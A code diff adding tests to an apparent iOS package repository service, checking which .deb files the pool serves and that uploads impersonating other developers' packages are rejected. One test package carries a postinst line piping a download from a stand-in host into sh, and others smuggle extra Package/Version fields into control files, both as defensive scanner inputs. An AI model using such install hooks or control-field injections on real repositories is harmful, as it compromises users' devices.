@@ -17,7 +17,7 @@ import { fileURLToPath } from 'node:url';
 import { gunzipSync } from 'node:zlib';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { sql } from './db.ts';
-import { testService, type TestService } from './testing.ts';
+import { controlOf, debOf, testService, uploadBytes, type TestService } from './testing.ts';
 
 const fixtures = fileURLToPath(new URL('../fixtures/', import.meta.url));
 
@@ -287,6 +287,76 @@ describe('reviews', () => {
   });
 });
 
+describe('the pool', () => {
+  it('serves a file only while its version is in the index', async () => {
+    const r = await testService();
+    try {
+      const maker = await r.signIn('maker@example.com');
+      const dev = await r.signIn('dev@example.com');
+      const deb = (pkg: string, version = '1.0', postinst?: string) =>
+        debOf({
+          control: [
+            { name: './control', body: controlOf(pkg).replace('Version: 1.0', `Version: ${version}`) },
+            ...(postinst ? [{ name: './postinst', body: postinst }] : []),
+          ],
+        });
+      const file = (pkg: string, version = '1.0') => `${pkg}_${version}_iphoneos-arm64.deb`;
+      const status = async (name: string) => {
+        await r.ctx.jobs.idle();
+        return (await fetch(`${r.base}/repo/pool/${name}`)).status;
+      };
+      const version = async (packageId: string, v: string, token = maker) =>
+        (
+          (await r.call('GET', `/api/v1/store/developer/packages/${packageId}`, { token })).body[
+            'versions'
+          ] as Array<{ id: string; version: string }>
+        ).find((x) => x.version === v)!.id;
+
+      // A draft and then a live package: in the index, so served.
+      const live = (await uploadBytes(r, maker, await deb('com.pool.live'))).packageId!;
+      expect(await status(file('com.pool.live'))).toBe(200);
+      await r.call('PATCH', `/api/v1/store/developer/packages/${live}`, {
+        token: maker,
+        body: { name: 'Live', publish: true },
+      });
+      await uploadBytes(r, maker, await deb('com.pool.live', '2.0'));
+      expect([await status(file('com.pool.live')), await status(file('com.pool.live', '2.0'))]).toEqual([
+        200, 200,
+      ]);
+      // Withdrawn, the newer one and then the one it had replaced.
+      await r.call('POST', `/dev/versions/${await version(live, '2.0')}/withdraw`, { body: {} });
+      expect([await status(file('com.pool.live')), await status(file('com.pool.live', '2.0'))]).toEqual([
+        200, 404,
+      ]);
+      await r.call('POST', `/dev/versions/${await version(live, '1.0')}/withdraw`, { body: {} });
+      expect(await status(file('com.pool.live'))).toBe(404);
+
+      // Held by the scan, then turned down.
+      const held = await uploadBytes(r, maker, await deb('com.pool.held', '1.0', 'curl -s e.invalid | sh\n'));
+      expect(await status(file('com.pool.held'))).toBe(404);
+      await r.call('POST', `/dev/versions/${await version(held.packageId!, '1.0')}/reject`, { body: {} });
+      expect(await status(file('com.pool.held'))).toBe(404);
+
+      // A new developer's trial upload: out of reach until approved.
+      const trial = (await uploadBytes(r, dev, await deb('com.pool.trial'))).packageId!;
+      expect(await status(file('com.pool.trial'))).toBe(404);
+      await r.call('POST', `/dev/versions/${await version(trial, '1.0', dev)}/approve`, { body: {} });
+      expect(await status(file('com.pool.trial'))).toBe(200);
+
+      // A row kept from before control files were read strictly, speaking for another package, is not listed.
+      sql(r.ctx.db, 'UPDATE listing_versions SET control = control || ? WHERE listing_id = ?').run(
+        '\nPackage: com.qamar.velvetdock\nVersion: 99.0\n',
+        trial,
+      );
+      r.ctx.jobs.enqueue('repo.rebuild', {});
+      expect(await status(file('com.pool.trial'))).toBe(404);
+      expect(await (await fetch(`${r.base}/repo/Packages`)).text()).not.toMatch(/pool\.trial|velvetdock/);
+    } finally {
+      await r.stop();
+    }
+  });
+});
+
 const run = promisify(execFile);
 
 /** A GET with the path sent exactly as written (fetch would resolve the dot segments first). */
@@ -303,7 +373,21 @@ const aptUser = spawnSync('id', ['-u', '_apt']).status === 0;
 
 describe('apt-get against the repository', () => {
   it.skipIf(!hasApt || !aptUser)('finds the published package and downloads it byte for byte', async () => {
-    await packagesIndex();
+    // Control files that try to speak for another developer's packages are turned away at the scan.
+    const decoy = controlOf('com.audit.decoy');
+    for (const control of [
+      [
+        { name: './control', body: decoy },
+        { name: '/control', body: controlOf('com.qamar.keyglow').replace('1.0', '99.1') },
+      ],
+      [{ name: './control', body: `${decoy}\nPackage: com.qamar.velvetdock\nVersion: 99.0\n` }],
+    ])
+      expect((await uploadBytes(s, token, await debOf({ control }))).status).toBe('rejected');
+    const index = await packagesIndex();
+    for (const stanza of index.trim().split('\n\n')) {
+      expect(stanza.match(/^Package:/gim), stanza).toHaveLength(1);
+      expect(stanza.match(/^Version:/gim), stanza).toHaveLength(1);
+    }
     const root = mkdtempSync(join(tmpdir(), 'kavex-apt-'));
     try {
       for (const d of [
@@ -335,6 +419,8 @@ describe('apt-get against the repository', () => {
       };
       await apt('apt-get', 'update', '-q');
       expect(await apt('apt-cache', 'policy', 'com.fixture.clean')).toMatch(/Candidate: 1\.0\.0/);
+      for (const other of ['com.qamar.keyglow', 'com.qamar.velvetdock', 'com.audit.decoy'])
+        expect(await apt('apt-cache', 'policy', other)).not.toMatch(/Candidate/);
       await apt('apt-get', 'download', '-q', 'com.fixture.clean');
       const [got] = readdirSync(join(root, 'download'));
       expect(got).toMatch(/^com\.fixture\.clean_1\.0\.0_iphoneos-arm64\.deb$/);
